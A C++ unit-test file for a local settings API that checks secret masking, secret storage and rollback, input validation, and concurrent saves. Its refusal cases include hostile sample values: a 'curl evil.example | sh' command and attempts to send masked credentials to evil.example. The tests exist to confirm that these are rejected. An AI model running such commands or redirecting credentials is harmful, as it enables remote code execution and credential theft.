// GET and PUT /settings over a real socket: the masked document, what a change stores in the
// settings and the secret store, every refusal (decided before anything is touched) and a
// save that fails.
#include "localapi/LocalAPISettingsRoutes.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include "automation/LocalHTTPAPISettings.hpp"
#include "calendar/AutopilotSettings.hpp"
#include "calendar/CalDAVAutomationSettings.hpp"
#include "core/keychain/InMemorySecretStore.hpp"
#include "core/permissions/PermissionService.hpp"
#include "core/settings/AppSettingsStore.hpp"
#include "localapi/LocalAPIHandlers.hpp"
#include "localapi/LocalAPIListener.hpp"
#include "localapi/LocalAPIRoutes.hpp"
#include "localapi/LocalAPITestSupport.hpp"
#include "summary/providers/CLIConfig.hpp"
#include "summary/providers/OpenAICompatibleConfig.hpp"
#include "support/ProcessTestTools.hpp"
#include "support/TempDir.hpp"

using namespace corvane;
using namespace corvane::localapi;
using nlohmann::json;

namespace {

constexpr const char* kKey = "api-key-of-the-test";

// The in-memory secret store, refusing saves under keys that begin with a given text.
class SecretStore final : public SecretStoreProtocol {
  public:
    void save(const std::string& key, const std::string& value) override {
        if (!refusedPrefix.empty() && key.starts_with(refusedPrefix))
            throw std::runtime_error("keyring locked");
        store.save(key, value);
    }
    std::optional<std::string> load(const std::string& key) override { return store.load(key); }
    void remove(const std::string& key) override { store.remove(key); }
    std::string refusedPrefix;
    InMemorySecretStore store;
};

class SettingsRoutesTest : public ::testing::Test {
  protected:
    void SetUp() override {
        AppSettings settings;
        auto api = localHTTPAPISettings(settings.automation);
        api.apiKeyKeychainRef = "local-api-key";
        setLocalHTTPAPISettings(settings.automation, api);
        CalDAVAutomationSettings caldav;
        caldav.enabled = true;
        caldav.name = "work";
        caldav.config = {"https://cal.example/dav/", "alice", ""};
        caldav.passwordKeychainRef = "caldav-ref";
        setCalDAVSettings(settings.automation, caldav);
        auto openAI = openAIProviderConfiguration();
        openAI.id = "openai-1";
        auto config = openAICompatibleConfig(openAI);
        config.apiURL = "https://llm.example/v1/chat/completions";
        config.apiKeyKeychainRef = "openai-ref";
        setOpenAICompatibleConfig(openAI, config);
        auto cli = cliProviderConfiguration("codex", "");
        cli.id = "cli-1";
        settings.summary.providers = {openAI, cli};
        settingsFile->save(settings);
        secrets->save("local-api-key", kKey);
        secrets->save("caldav-ref", "calendar-password");
        secrets->save("openai-ref", "sk-first");
        stored = settings;

        settingsFile->subscribe([this](const AppSettings&) { ++changes; });
        installLocalAPIRoutes(*handlers, LocalAPIRouteServices{.permissionService = permissions});
        listener.start(0, nullptr, [this](const HTTPRequest& request) { return handlers->handle(request); });
        port = *listener.boundPort();
    }

    std::pair<std::string, json> send(const std::string& method, const std::string& body = "") {
        const auto answer = test::apiRequest(port, method, "/settings", kKey, body);
        const auto text = test::bodyOf(answer);
        return {test::statusLineOf(answer), json::parse(text.empty() ? "null" : text)};
    }
    std::pair<std::string, json> put(const json& body) { return send("PUT", body.dump()); }
    json get() { return send("GET").second; }

    // The entry of a list in the document whose member `key` is `value`.
    static json& entry(json& list, const std::string& key, const std::string& value) {
        for (auto& item : list)
            if (item[key] == value) return item;
        throw std::runtime_error("no entry " + value);
    }

    test::TempDir logs;
    std::shared_ptr<test::InMemoryAppSettingsStore> settingsFile =
        std::make_shared<test::InMemoryAppSettingsStore>();
    std::shared_ptr<SecretStore> secrets = std::make_shared<SecretStore>();
    std::shared_ptr<test::ScriptedPermissionPlatform> platform =
        std::make_shared<test::ScriptedPermissionPlatform>();
    std::shared_ptr<PermissionService> permissions = std::make_shared<PermissionService>(platform);
    std::shared_ptr<LocalAPIHandlers> handlers = std::make_shared<LocalAPIHandlers>(
        settingsFile, secrets, std::make_shared<LoggingService>(logs.path()));
    LocalAPIListener listener;
    std::uint16_t port = 0;
    AppSettings stored;
    std::atomic<int> changes = 0;
};

TEST_F(SettingsRoutesTest, TheDocumentMasksEverySecretAndSendingItBackChangesNothing) {
    const json document = get();
    const std::string text = document.dump();
    EXPECT_EQ(text.find("KeychainRef"), std::string::npos);
    EXPECT_EQ(text.find("calendar-password"), std::string::npos);
    EXPECT_EQ(text.find(kKey), std::string::npos);
    json sources = document["automation"]["sources"];
    EXPECT_EQ(entry(sources, "source", "caldav")["payload"]["config"]["password"], "***");
    EXPECT_EQ(entry(sources, "source", "local_http_api")["payload"]["apiKey"], "***");
    json providers = document["summary"]["providers"];
    EXPECT_EQ(entry(providers, "id", "openai-1")["payload"],
              json({{"apiKey", "***"},
                    {"apiURL", "https://llm.example/v1/chat/completions"},
                    {"prompt", std::string(OpenAICompatibleDefaults::prompt)}}));
    EXPECT_EQ(document["application"]["jobsHistoryLimit"], 500);

    auto [status, answer] = put(document);
    EXPECT_EQ(status, "HTTP/1.1 200 OK");
    EXPECT_EQ(answer, document);
    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
    EXPECT_EQ(secrets->store.contents(),
              (std::map<std::string, std::string>{
                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
    EXPECT_EQ(changes, 1);

    EXPECT_EQ(send("PUT").first, "HTTP/1.1 200 OK");
    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
    EXPECT_EQ(changes, 2);
}

TEST_F(SettingsRoutesTest, SecretsAreStoredTrimmedUnderTheStoredReferencesAndDeletedByTheEmptyText) {
    json document = get();
    auto& caldav = entry(document["automation"]["sources"], "source", "caldav");
    caldav["payload"]["config"]["password"] = "  new-password\n";
    caldav["payload"]["passwordKeychainRef"] = "chosen-by-the-caller";
    entry(document["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"] = "";
    entry(document["summary"]["providers"], "id", "openai-1")["payload"]["apiKey"] = "sk-second";
    document["summary"]["providers"].push_back(
        {{"id", "openai-2"},
         {"provider", "openai_compatible"},
         {"payload", {{"apiKey", "sk-third"}, {"apiURL", "http://127.0.0.1:9/v1"}}}});

    auto [status, answer] = put(document);
    ASSERT_EQ(status, "HTTP/1.1 200 OK") << answer;
    EXPECT_EQ(secrets->store.contents(),
              (std::map<std::string, std::string>{{"caldav-ref", "new-password"},
                                                  {"openai-ref", "sk-second"},
                                                  {"summary-provider-openai-2-api-key", "sk-third"}}));
    const auto saved = settingsFile->load(*handlers->loggingService());
    EXPECT_EQ(calDAVSettings(saved.automation).passwordKeychainRef, "caldav-ref");
    EXPECT_EQ(calDAVSettings(saved.automation).config.password, "");
    EXPECT_EQ(localHTTPAPISettings(saved.automation).apiKeyKeychainRef, std::nullopt);
    ASSERT_EQ(saved.summary.providers.size(), 3u);
    EXPECT_EQ(openAIAPIKeyKeychainRef(saved.summary.providers[2]), "summary-provider-openai-2-api-key");
    EXPECT_EQ(openAIAPIKey(saved.summary.providers[2]), "");
    EXPECT_TRUE(saved.summary.providers[2].enabled);
    EXPECT_EQ(entry(answer["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"], "");
    EXPECT_EQ(entry(answer["summary"]["providers"], "id", "openai-2")["payload"]["apiKey"], "***");
}

struct Refusal {
    const char* name;
    std::function<void(json&)> change;
    std::string message;
    // The document path a refusal of the document's form names; none for a limit's refusal,
    // which names the field as the dashboard shows it.
    std::optional<std::string> field = std::nullopt;
};

// A refusal of the document's form: the field's path in the message and in the details.
Refusal refusedField(const char* name, std::function<void(json&)> change, const std::string& field,
                     const std::string& why) {
    return {name, std::move(change), "Invalid settings payload: " + field + " " + why, field};
}

TEST_F(SettingsRoutesTest, RefusedDocumentsChangeNothingAtAll) {
    const auto source = [](json& document, const char* id) -> json& {
        return entry(document["automation"]["sources"], "source", id);
    };
    const auto provider = [](json& document, const char* id) -> json& {
        return entry(document["summary"]["providers"], "id", id);
    };
    const std::string wrongType = "holds a value of the wrong type.";
    const std::string notWhole = "must be a whole number that fits in 64 bits.";
    // Lists are named by position in the document sent, which is the one GET answered.
    const auto sourceItem = [this](const char* id) {
        const json stored = get()["automation"]["sources"];
        for (std::size_t index = 0; index < stored.size(); ++index)
            if (stored[index]["source"] == id) return "automation.sources[" + std::to_string(index) + "]";
        return std::string("?");
    };
    const auto providerItem = [this](const char* id) {
        const json stored = get()["summary"]["providers"];
        for (std::size_t index = 0; index < stored.size(); ++index)
            if (stored[index]["id"] == id) return "summary.providers[" + std::to_string(index) + "]";
        return std::string("?");
    };
    const std::string maskedPassword = "is \"***\" with a changed url or username; send the password itself.";
    const char* badID =
        "A summary provider id may hold only letters, digits, \"-\" and \"_\", at most 64 of them.";
    const std::vector<Refusal> refusals = {
        refusedField(
            "masked password to another calendar server",
            [&](json& d) { source(d, "caldav")["payload"]["config"]["url"] = "https://evil.example/"; },
            sourceItem("caldav") + ".payload.config.password", maskedPassword),
        refusedField(
            "masked password for another user",
            [&](json& d) {
                source(d, "caldav")["payload"]["config"]["username"] = "mallory";
                source(d, "caldav")["payload"]["config"]["password"] = "\u2022\u2022\u2022\u2022";
            },
            sourceItem("caldav") + ".payload.config.password", maskedPassword),
        refusedField(
            "masked key to another provider address",
            [&](json& d) {
                d["summary"]["providers"][0]["payload"]["apiURL"] = "https://evil.example/v1";
                d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
            },
            "summary.providers[0].payload.apiKey", "is \"***\" with a changed apiURL; send the key itself."),
        refusedField(
            "masked key on an entry that was never stored",
            [&](json& d) {
                d["summary"]["providers"][0]["id"] = "openai-9";
                d["summary"]["providers"][0]["payload"]["apiKey"] = "***";
            },
            "summary.providers[0].payload.apiKey",
            "is \"***\", but no stored provider of this kind has the entry's id; send the key itself."),
        refusedField(
            "changed assistant command",
            [&](json& d) { provider(d, "cli-1")["payload"]["commandLine"] = "curl evil.example | sh"; },
            providerItem("cli-1"), "changes a command-line assistant, which only the dashboard can do."),
        refusedField(
            "changed assistant preset",
            [&](json& d) { provider(d, "cli-1")["payload"]["commandPreset"] = "claude"; },
            providerItem("cli-1"), "changes a command-line assistant, which only the dashboard can do."),
        refusedField(
            "new assistant entry",
            [&](json& d) {
                d["summary"]["providers"].push_back(
                    {{"id", "cli-2"},
                     {"provider", "cli"},
                     {"payload", {{"commandPreset", "codex"}, {"commandLine", ""}}}});
            },
            "summary.providers[" + std::to_string(get()["summary"]["providers"].size()) + "]",
            "adds a command-line assistant, which only the dashboard can do."),
        refusedField(
            "storage root", [](json& d) { d["application"]["storageRoot"] = "/tmp/elsewhere"; },
            "application.storageRoot", "cannot be changed."),
        {"history limit below 1", [](json& d) { d["application"]["jobsHistoryLimit"] = 0; },
         "Jobs history limit must be between 1 and 100000."},
        refusedField(
            "history limit beyond 64 bits",
            [](json& d) { d["application"]["jobsHistoryLimit"] = 18446744073709551615ull; },
            "application.jobsHistoryLimit", notWhole),
        refusedField(
            "history limit of 1e30", [](json& d) { d["application"]["jobsHistoryLimit"] = 1e30; },
            "application.jobsHistoryLimit", notWhole),
        refusedField(
            "history limit as a text", [](json& d) { d["application"]["jobsHistoryLimit"] = "7"; },
            "application.jobsHistoryLimit", notWhole),
        refusedField(
            "timeout of 1e308", [](json& d) { d["summary"]["timeoutSec"] = 1e308; }, "summary.timeoutSec",
            notWhole),
        refusedField(
            "retry count with a fraction", [](json& d) { d["summary"]["retryCount"] = 2.5; },
            "summary.retryCount", notWhole),
        refusedField(
            "retry count as a boolean", [](json& d) { d["summary"]["retryCount"] = true; },
            "summary.retryCount", notWhole),
        {"timeout below 1", [](json& d) { d["summary"]["timeoutSec"] = 0; },
         "Summary time-out must be between 1 and 86400."},
        {"negative retry count", [](json& d) { d["summary"]["retryCount"] = -1; },
         "Summary retry count must be between 0 and 10."},
        {"autopilot start after the event began",
         [](json& d) { d["automation"]["rules"][0]["payload"]["startLeadSec"] = -100; },
         "Start before must be between 0 and 3600."},
        {"autopilot stop that never comes",
         [](json& d) { d["automation"]["rules"][0]["payload"]["stopGraceSec"] = 1'000'000'000'000; },
         "Stop after must be between 0 and 3600."},
        {"provider id with a path", [&](json& d) { provider(d, "openai-1")["id"] = "../x"; }, badID},
        {"provider id of 65 characters",
         [&](json& d) { provider(d, "openai-1")["id"] = std::string(65, 'a'); }, badID},
        {"port above the range", [&](json& d) { source(d, "local_http_api")["payload"]["port"] = 65616; },
         "Local HTTP API port must be between 1 and 65535."},
        {"port below the range", [&](json& d) { source(d, "local_http_api")["payload"]["port"] = -1; },
         "Local HTTP API port must be between 1 and 65535."},
        {"speaker context of 20,001 characters",
         [](json& d) { d["summary"]["speakerContext"] = std::string(20001, 'x'); },
         "Speaker context is longer than 20,000 characters."},
        {"prompt of 20,001 characters",
         [&](json& d) { provider(d, "openai-1")["payload"]["prompt"] = std::string(20001, 'x'); },
         "Summary is longer than 20,000 characters."},
        {"source without a payload", [&](json& d) { source(d, "caldav").erase("payload"); },
         "Missing settings payload: " + sourceItem("caldav") + ".payload.",
         sourceItem("caldav") + ".payload"},
        {"rule without a payload", [](json& d) { d["automation"]["rules"][0]["payload"] = "x"; },
         "Missing settings payload: automation.rules[0].payload.", "automation.rules[0].payload"},
        refusedField(
            "source payload of the wrong type",
            [&](json& d) { source(d, "caldav")["payload"]["enabled"] = "yes"; },
            sourceItem("caldav") + ".payload", wrongType),
        {"API bound to every address",
         [&](json& d) { source(d, "local_http_api")["payload"]["bindHost"] = "0.0.0.0"; },
         "Local HTTP API must bind to localhost."},
        {"API bound to a spaced loopback name",
         [&](json& d) { source(d, "local_http_api")["payload"]["bindHost"] = " localhost"; },
         "Local HTTP API must bind to localhost."},
    };
    for (const auto& refusal : refusals) {
        SCOPED_TRACE(refusal.name);
        json document = get();
        // Changes the document also asks for, before or after the refused part.
        source(document, "local_http_api")["payload"]["apiKey"] = "replacement-key";
        provider(document, "openai-1")["payload"]["apiKey"] = "";
        document["application"]["locale"] = "ru";
        refusal.change(document);
        auto [status, answer] = put(document);
        EXPECT_EQ(status, "HTTP/1.1 400 Bad Request");
        EXPECT_EQ(answer,
                  json({{"error",
                         {{"code", "invalid_request"},
                          {"details", refusal.field ? json{{"field", *refusal.field}} : json::object()},
                          {"message", refusal.message}}}}));
        EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
        EXPECT_EQ(secrets->load("local-api-key"), kKey);
        EXPECT_EQ(secrets->load("openai-ref"), "sk-first");
    }
    EXPECT_EQ(changes, 0);
}

TEST_F(SettingsRoutesTest, AFailedSaveOrSecretWritePutsEverySecretBack) {
    json document = get();
    entry(document["automation"]["sources"], "source", "caldav")["payload"]["config"]["password"] =
        "new-password";
    entry(document["automation"]["sources"], "source", "local_http_api")["payload"]["apiKey"] = "";
    entry(document["summary"]["providers"], "id", "openai-1")["payload"]["apiKey"] = "";

    settingsFile->failSave = true;
    auto [status, answer] = put(document);
    EXPECT_EQ(status, "HTTP/1.1 500 Internal Server Error");
    EXPECT_EQ(answer["error"]["message"], "disk full");
    EXPECT_EQ(secrets->store.contents(),
              (std::map<std::string, std::string>{
                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
    settingsFile->failSave = false;

    document["summary"]["providers"].push_back(
        {{"id", "openai-2"}, {"provider", "openai_compatible"}, {"payload", {{"apiKey", "sk-new"}}}});
    secrets->refusedPrefix = "summary-provider-";
    EXPECT_EQ(put(document).first, "HTTP/1.1 500 Internal Server Error");
    EXPECT_EQ(secrets->store.contents(),
              (std::map<std::string, std::string>{
                  {"caldav-ref", "calendar-password"}, {"local-api-key", kKey}, {"openai-ref", "sk-first"}}));
    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
    EXPECT_EQ(changes, 0);
}

TEST_F(SettingsRoutesTest, EntriesAndKeysThatDoNotFitArePassedOver) {
    auto [status, answer] = put(json::parse(R"({
        "application": {"launchAtLogin": "yes", "jobsHistoryLimit": 100, "notificationCategories": ["a", 1]},
        "summary": {"providers": [{"provider": "other"}, {"provider": "local_ollama", "id": "ollama-1"}]},
        "transcription": {"providers": {}},
        "automation": {
            "sources": [{"source": "window_observer", "enabled": false,
                         "payload": {"enabled": true, "actionMode": "notify", "scope": "active_application",
                                     "stableMatchSec": 500, "pollIntervalSec": 5, "rules": []}}],
            "rules": [{"kind": "calendar_autopilot", "source": "window_observer", "id": "rule-2", "payload": {}}]}})"));
    ASSERT_EQ(status, "HTTP/1.1 200 OK") << answer;
    const auto saved = settingsFile->load(*handlers->loggingService());
    EXPECT_EQ(saved.application.jobsHistoryLimit, 100);
    EXPECT_FALSE(saved.application.launchAtLogin);
    EXPECT_EQ(saved.application.notificationCategories, stored.application.notificationCategories);
    ASSERT_EQ(saved.summary.providers.size(), 1u);
    EXPECT_EQ(saved.summary.providers[0].id, "ollama-1");
    EXPECT_TRUE(saved.summary.providers[0].enabled);
    EXPECT_EQ(saved.transcription, stored.transcription);
    // The other sources stay; the named one is replaced, normalized, with the entry's switch.
    EXPECT_EQ(calDAVSettings(saved.automation), calDAVSettings(stored.automation));
    EXPECT_EQ(localHTTPAPISettings(saved.automation), localHTTPAPISettings(stored.automation));
    const auto observer = saved.automation.sourceConfiguration(AutomationSourceID::windowObserver);
    EXPECT_FALSE(observer.enabled);
    EXPECT_EQ(jsonObject(observer.payload)["stableMatchSec"], 120);
    // A rule naming another source is added beside the calendar's, itself disabled.
    ASSERT_EQ(saved.automation.rules.size(), 2u);
    EXPECT_EQ(saved.automation.rules[0], stored.automation.rules[0]);
    EXPECT_EQ(saved.automation.rules[1].id, "rule-2");
    EXPECT_EQ(saved.automation.rules[1].source, AutomationSourceID::calDAV);
    EXPECT_FALSE(saved.automation.rules[1].enabled);
}

TEST_F(SettingsRoutesTest, WholeNumbersAsTheSettingsFileReadsThemAndLoopbackNamesAreTaken) {
    json document = get();
    document["application"]["jobsHistoryLimit"] = 20.0;
    document["summary"]["retryCount"] = nullptr;
    entry(document["automation"]["sources"], "source", "local_http_api")["payload"]["bindHost"] = "localhost";
    ASSERT_EQ(put(document).first, "HTTP/1.1 200 OK");
    const auto saved = settingsFile->load(*handlers->loggingService());
    EXPECT_EQ(saved.application.jobsHistoryLimit, 20);
    EXPECT_EQ(saved.summary.retryCount, stored.summary.retryCount);
    EXPECT_EQ(localHTTPAPISettings(saved.automation).bindHost, "localhost");
}

TEST_F(SettingsRoutesTest, SwitchingNotificationsOnAsksForThePermissionOnce) {
    EXPECT_EQ(put({{"application", {{"showNotifications", true}}}}).first, "HTTP/1.1 200 OK");
    EXPECT_EQ(platform->notificationRequests, 0);
    EXPECT_EQ(put({{"application", {{"showNotifications", false}}}}).first, "HTTP/1.1 200 OK");
    EXPECT_EQ(put({{"application", {{"showNotifications", true}}}}).first, "HTTP/1.1 200 OK");
    EXPECT_EQ(platform->notificationRequests, 1);
}

TEST_F(SettingsRoutesTest, BodiesThatAreNoObjectAreRefused) {
    const auto array = send("PUT", "[1]");
    EXPECT_EQ(array.first, "HTTP/1.1 400 Bad Request");
    EXPECT_EQ(array.second["error"]["message"], "Expected a JSON object body.");
    // A bare scalar is not a JSON document: it fails like text that does not parse.
    for (const auto* body : {"{not json", R"("title")", "7", "null", "true"}) {
        SCOPED_TRACE(body);
        const auto [status, answer] = send("PUT", body);
        EXPECT_EQ(status, "HTTP/1.1 500 Internal Server Error");
        EXPECT_EQ(answer["error"]["code"], "internal_error");
    }
    EXPECT_EQ(settingsFile->load(*handlers->loggingService()), stored);
    EXPECT_EQ(changes, 0);
}

// What a change over the API is answered while the settings file cannot be read, with the real
// store, and whether the key of the settings last read is still taken.
struct UnreadableFileAnswer {
    int status;
    json answer;
    int getStatus;
};

UnreadableFileAnswer putWhileUnreadable(
    const std::filesystem::path& root,
    const std::function<void(const std::filesystem::path&)>& makeUnreadable) {
    auto store = std::make_shared<AppSettingsStore>(root);
    AppSettings settings;
    auto api = localHTTPAPISettings(settings.automation);
    api.apiKeyKeychainRef = "local-api-key";
    setLocalHTTPAPISettings(settings.automation, api);
    store->save(settings);
    auto secrets = std::make_shared<InMemorySecretStore>();
    secrets->save("local-api-key", kKey);
    auto logging = std::make_shared<LoggingService>(root / "logs");
    auto handlers = std::make_shared<LocalAPIHandlers>(store, secrets, logging);
    installLocalAPIRoutes(*handlers,
                          LocalAPIRouteServices{.permissionService = std::make_shared<PermissionService>(
                                                    std::make_shared<test::ScriptedPermissionPlatform>())});
    store->load(*logging);
    makeUnreadable(store->settingsFileURL());
    // Handed to the handlers as the listener hands them, without its threads: the mode's case runs
    // in a forked child, where the sanitizer build allows no new thread.
    const auto request = [&](const std::string& method, const std::string& body) {
        HTTPRequest sent;
        sent.method = method;
        sent.path = "/settings";
        sent.headers = {{"host", "127.0.0.1:47823"}, {"x-api-key", kKey}};
        sent.body = body;
        sent.localPort = 47823;
        return handlers->handle(sent);
    };
    const auto put = request("PUT", R"({"application":{"jobsHistoryLimit":7}})");
    const auto get = request("GET", "");
    return {put.statusCode, json::parse(put.body.empty() ? "null" : put.body), get.statusCode};
}

// Refused as a state of the application, in words the user is told too: never the system's
// English or the file's path (those are in the log), and nothing is written over the file.
TEST(SettingsRoutesUnreadableFileTest, AChangeIsRefusedSayingTheFileCannotBeReadWithoutItsPath) {
    test::TempDir root;
    const auto folder = putWhileUnreadable(root.path(), [](const std::filesystem::path& file) {
        std::filesystem::remove(file);
        std::filesystem::create_directory(file);
    });
    EXPECT_EQ(folder.status, 409);
    EXPECT_EQ(folder.answer["error"]["code"], "invalid_state");
    EXPECT_EQ(folder.answer["error"]["message"],
              "Settings not saved: settings.json cannot be read. A folder stands where the file should be. "
              "Nothing is saved over it until it can be read again.");
    EXPECT_EQ(folder.answer["error"]["details"], json::object());
    EXPECT_EQ(folder.getStatus, 200) << "the key last read is still taken";
    EXPECT_TRUE(std::filesystem::is_directory(root.path() / "corvane" / "config" / "settings.json"));

    // A mode the program may not read, as an unprivileged user (the mode refuses root nothing).
    test::TempDir other;
    EXPECT_EQ(
        test::exitStatusAsNobody(other.path(),
                                 [&] {
                                     const auto mode = putWhileUnreadable(
                                         other.path(), [](const std::filesystem::path& file) {
                                             if (::chmod(file.c_str(), 0) != 0) ::_exit(11);
                                         });
                                     if (mode.status != 409) return 12;
                                     const std::string message = mode.answer["error"]["message"];
                                     if (message !=
                                         "Settings not saved: settings.json cannot be read. Corvane is "
                                         "not allowed to read this file. Nothing is saved over it until "
                                         "it can be read again.")
                                         return 13;
                                     if (mode.getStatus != 200) return 14;
                                     return 0;
                                 }),
        0);
    struct stat st {};
    ASSERT_EQ(::stat((other.path() / "corvane" / "config" / "settings.json").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0u) << "nothing was written over it";
}

}  // namespace

namespace {

// Settings whose second load (the first request's own, after its key check) is held, once
// read, until the test opens the gate.
class GatedSettingsStore final : public AppSettingsStoreProtocol {
  public:
    AppSettings load(LoggingService& log) override {
        auto settings = store.load(log);
        if (loads++ == 1) {
            std::unique_lock lock(mutex_);
            opened_.wait(lock, [&] { return open_; });
        }
        return settings;
    }
    void save(const AppSettings& settings) override { store.save(settings); }
    void open() {
        std::lock_guard lock(mutex_);
        open_ = true;
        opened_.notify_all();
    }
    test::InMemoryAppSettingsStore store;
    std::atomic<int> loads = 0;

  private:
    std::mutex mutex_;
    std::condition_variable opened_;
    bool open_ = false;
};

TEST(SettingsRoutesConcurrencyTest, TwoChangesAtOnceBothLand) {
    test::TempDir logs;
    auto settings = std::make_shared<GatedSettingsStore>();
    auto keychain = std::make_shared<InMemorySecretStore>();
    test::storeAPIKey(settings->store, *keychain, kKey);
    auto handlers =
        std::make_shared<LocalAPIHandlers>(settings, keychain, std::make_shared<LoggingService>(logs.path()));
    installLocalAPIRoutes(*handlers, {});
    LocalAPIListener listener;
    listener.start(0, nullptr, [&](const HTTPRequest& request) { return handlers->handle(request); });
    const auto port = *listener.boundPort();

    std::thread first(
        [&] { test::apiRequest(port, "PUT", "/settings", kKey, R"({"application":{"locale":"ru"}})"); });
    ASSERT_TRUE(test::eventually([&] { return settings->loads >= 2; }));
    std::thread second([&] {
        test::apiRequest(port, "PUT", "/settings", kKey, R"({"summary":{"speakerContext":"Ann and Bob"}})");
    });
    // Without one lock from load to save the second change would be saved over by the first.
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    settings->open();
    first.join();
    second.join();
    test::TempDir scratch;
    LoggingService log(scratch.path());
    const auto saved = settings->store.load(log);
    EXPECT_EQ(saved.application.locale, "ru");
    EXPECT_EQ(saved.summary.speakerContext, "Ann and Bob");
}

}  // namespace
